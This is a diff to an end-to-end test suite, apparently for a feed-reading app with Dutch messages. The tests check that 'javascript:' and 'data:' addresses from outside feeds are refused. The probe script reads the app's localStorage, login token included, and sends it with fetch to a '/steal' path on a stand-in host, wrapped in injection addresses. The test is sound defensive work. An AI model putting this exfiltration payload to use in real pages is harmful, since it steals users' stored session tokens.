@@ -15,7 +15,10 @@ const FAILED_OPEN = 'Er is iets misgegaan. Probeer het later opnieuw.';
 // Each refused address would send the app's whole local store, the login token with it, to a path of the
 // stand-in that the app never calls: that path must stay out of the stand-in's request log.
 const STEAL = '/steal';
-const SCRIPT = `fetch('${E2E_ORIGIN}${STEAL}?d=' + encodeURIComponent(JSON.stringify(localStorage)))`;
+// A page of an origin of its own may not read the store: it still calls out, so that it shows when it ran.
+const SCRIPT =
+  `var d = 'none'; try { d = JSON.stringify(localStorage); } catch (e) {} ` +
+  `fetch('${E2E_ORIGIN}${STEAL}?d=' + encodeURIComponent(d))`;
 const SCRIPT_ADDRESS = `javascript:${SCRIPT}`;
 const DATA_ADDRESS = `data:text/html,<script>${SCRIPT}</script>`;
 const HOSTILE_FEED = `${E2E_ORIGIN}/site/vreemd/feed/`;
@@ -237,7 +240,7 @@ describe('addresses from outside', () => {
     expect(await standIn.requests(STEAL)).toEqual([]);
     expect(stolen).toEqual([]);
     // The probe itself does reach the stand-in when it runs, so its absence above means nothing ran it.
-    await inPage(app, `await ${SCRIPT};`).catch(() => undefined);
+    await inPage(app, `${SCRIPT.replace('fetch(', 'await fetch(')};`).catch(() => undefined);
     expect(await standIn.requests(STEAL)).toHaveLength(1);
   });
 });
